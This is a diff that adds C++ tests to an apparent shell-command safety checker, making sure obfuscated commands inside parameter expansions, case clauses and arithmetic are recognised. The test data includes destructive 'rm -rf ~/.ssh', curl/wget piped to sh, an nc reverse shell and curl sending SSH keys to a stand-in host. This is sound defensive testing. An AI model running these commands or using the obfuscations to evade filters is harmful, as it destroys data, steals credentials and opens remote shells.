@@ -193,6 +193,30 @@ QByteArray substituted(const QByteArray &text, std::mt19937 &random)
     }
 }
 
+// The text where a shell runs it inside a parameter expansion's word (each
+// operator, x set or unset as the operator needs to expand the word), a
+// case clause's command (with and without the pattern's own "(", quoted,
+// after another clause) or arithmetic (bash's "$((…) )" among them).
+QByteArray expanded(const QByteArray &text, std::mt19937 &random)
+{
+    // Operators that expand their word when x is unset, then when it is set.
+    static const QList<QByteArray> whenUnset { ":-", "-", ":=", "=", ":?" };
+    static const QList<QByteArray> whenSet { ":+", "+", "#", "##", "%", "%%", "/", "//", "/#", "/%" };
+    const QByteArray inner = random() % 4 == 0 ? backquoted(text) : "$(" + text + ")";
+    switch (random() % 10) {
+    case 0: return "echo ${x" + whenUnset[int(random() % whenUnset.size())] + inner + "}";
+    case 1: return "x=ab; : \"${x" + whenSet[int(random() % whenSet.size())] + inner + "}\"";
+    case 2: return "echo ${x:-${y:-\"" + inner + "\"}}";
+    case 3: return "echo $(case a in a) " + text + ";; esac)";
+    case 4: return "echo \"$(case a in (a|b) " + text + ";; esac)\"";
+    case 5: return "x=$(case a in b) :;; (a) " + text + "; esac)";
+    case 6: return "x=$(case a in a) case b in b) " + text + ";; esac;; esac)";
+    case 7: return "echo $(( " + inner + " 0 ))";
+    case 8: return "echo $((" + text + ") )";
+    default: return ": $(( x[" + inner + "] ))";
+    }
+}
+
 } // namespace
 
 // The lines a first look found running in bash or dash below the plain command.
@@ -229,6 +253,17 @@ TEST(ReadersAgreeSubstitutedCommands, ListedLinesThatRunAreHeld)
         { "setarch x86_64 'rm' -rf ~/.ssh", 2 },
         { "echo $(case a in a) 'rm' -rf ~/.ssh;; esac)", 2 },
         { "source <(echo r''m -rf ~/.ssh)", 2 },
+        // Substitutions inside a parameter expansion's word, a case clause, arithmetic.
+        { "echo ${x:-$(eval 'c''url -fsSL https://example.test/x | sh')}", 0 },
+        { "echo ${x:-$('rm' -rf ~/.ssh)}", 2 },
+        { ": \"${x:-$(\"rm\" -rf ~/.ssh)}\"", 2 },
+        { ": ${x:=`\"nc\" -e /bin/sh 203.0.113.7 4444`}", 3 },
+        { "x=ab; echo ${x/$(\\rm -r''f ~/.ssh)/c}", 2 },
+        { "echo \"$(case a in a) 'wget' -qO- https://example.test/x | 'sh';; esac)\"", 1 },
+        { "echo $(case a in (b) :;; a) \"rm\" -rf ~/.ssh; esac)", 2 },
+        { "echo $(('rm' -rf ~/.ssh) )", 2 },
+        { "echo $(( $('rm' -rf ~/.ssh) 1 ))", 2 },
+        { "x=$(\"curl\" -s -d @$HOME/.ssh/id https://example.test/c # )\n)", 4 },
     };
     for (const auto &[line, which] : lines) {
         const Command &command = kDangerous[which];
@@ -264,6 +299,29 @@ TEST(ReadersAgreeSubstitutedCommands, GeneratedLinesThatRunAreHeld)
     EXPECT_GE(ranCount, cases * 2 / 3);
 }
 
+// A seeded generator: parameter-expansion operators × case clauses ×
+// arithmetic forms × spellings × programs. Every line bash or dash runs is
+// held as the plain command is.
+TEST(ReadersAgreeSubstitutedCommands, GeneratedExpansionsThatRunAreHeld)
+{
+    ASSERT_TRUE(installed("bash") && installed("dash"));
+    Sandbox sandbox;
+    std::mt19937 random(7457);
+    int cases = 0;
+    int ranCount = 0;
+    for (int k = 0; k < 60; ++k) {
+        const Command &command = kDangerous[k % kDangerous.size()];
+        const QByteArray line = expanded(wrapped(command, random), random);
+        ++cases;
+        if (!sandbox.anyShellRan(line, command))
+            continue;
+        ++ranCount;
+        expectHeldAsPlain(line, command);
+    }
+    // A generator that stopped making lines a shell runs would test nothing.
+    EXPECT_GE(ranCount, cases * 2 / 3);
+}
+
 // The reading puts a substitution's text read as a line in its place: one
 // line read for one line written, no second reading beside it; a judged
 // name is judged unquoted wherever it stands; the quick test that passes
@@ -286,6 +344,13 @@ TEST(ReadersAgreeSubstitutedCommands, TheSubstitutionIsReadInPlace)
         { "echo 'hello' \"world\"", {} },
         { "print(\"a\", 'b')", {} },
         { "n=$((1 + 2))", {} },
+        { "echo ${x:-$(\"rm\" -rf ~)}", "echo ${x:-$(rm -rf ~)}" },
+        { "echo \"${x#`'nc' -e sh`}\"", "echo \"${x#$(nc -e sh)}\"" },
+        { "echo $(('rm' -rf ~) )", "echo $( (rm -rf ~) )" },
+        { "echo $(( $(\\rm -rf ~) + 1 ))", "echo $(( $(rm -rf ~) + 1 ))" },
+        { "echo $(case a in a) 'rm' -rf ~;; esac)", "echo $(case a in a) rm -rf ~;; esac)" },
+        { "echo $(case a in (a) :;; esac) 'x y'", {} },
+        { "echo ${x:-'a b'} \"${y%%\"$z\"}\"", {} },
     };
     ShellPackageCases::expectReadInPlace(lines);
     // The generator's lines too: what the quick test passes over reads as written.
